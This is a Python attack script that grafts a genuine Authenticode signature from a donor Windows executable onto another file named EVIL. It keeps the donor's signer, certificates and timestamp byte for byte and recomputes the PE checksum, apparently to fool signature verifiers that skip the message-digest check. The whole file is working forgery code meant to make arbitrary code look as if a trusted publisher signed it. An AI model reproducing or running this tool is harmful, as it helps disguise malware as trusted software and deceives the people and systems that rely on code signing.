#!/usr/bin/env python3
"""Moves a genuine signature onto other code, as anyone holding one signed
file can: the signed content (the SpcIndirectData with the file's hash) of
EVIL's own signature, made with any certificate, is put in place of the
content of DONOR's signature, whose signer, certificates and time stamp stay
byte for byte; the result is written over EVIL's signature. The file's hash
then matches the content, and the signer's signature over its authenticated
attributes still verifies: only their message digest, which names the
donor's content, shows the swap.

  transplant_signature.py DONOR EVIL OUT
"""
import os
import struct
import sys

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from forge_stamp import children, content, element, encode, fail, pe_checksum, seq  # noqa: E402


def signature(data, name):
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    optional = pe + 24
    magic = struct.unpack_from("<H", data, optional)[0]
    directory = optional + (96 if magic == 0x10B else 112) + 4 * 8
    table, size = struct.unpack_from("<II", data, directory)
    if not table or table + size != len(data):
        fail("%s: no signature at the end of the file" % name)
    _, _, end = element(data, table + 8)
    return optional, directory, table, bytes(data[table + 8:end])


def signed_data_parts(pkcs7):
    top = children(content(pkcs7))
    return top, children(content(content(top[1])))


def main():
    donor_path, evil_path, out_path = sys.argv[1:4]
    donor = open(donor_path, "rb").read()
    evil = bytearray(open(evil_path, "rb").read())
    _, _, _, donor_sig = signature(donor, donor_path)
    optional, directory, table, evil_sig = signature(evil, evil_path)
    top, parts = signed_data_parts(donor_sig)
    _, evil_parts = signed_data_parts(evil_sig)
    if parts[2] == evil_parts[2]:
        fail("the two files have the same signed content")
    parts[2] = evil_parts[2]  # version, digest algorithms, content info, ...
    pkcs7 = seq(top[0], encode(0xA0, seq(*parts)))
    pkcs7 += b"\0" * (-len(pkcs7) % 8)
    entry = struct.pack("<IHH", 8 + len(pkcs7), 0x0200, 0x0002) + pkcs7
    out = bytearray(evil[:table]) + entry
    struct.pack_into("<II", out, directory, table, len(entry))
    struct.pack_into("<I", out, optional + 64, 0)
    struct.pack_into("<I", out, optional + 64, pe_checksum(bytes(out)))
    open(out_path, "wb").write(out)


if __name__ == "__main__":
    main()
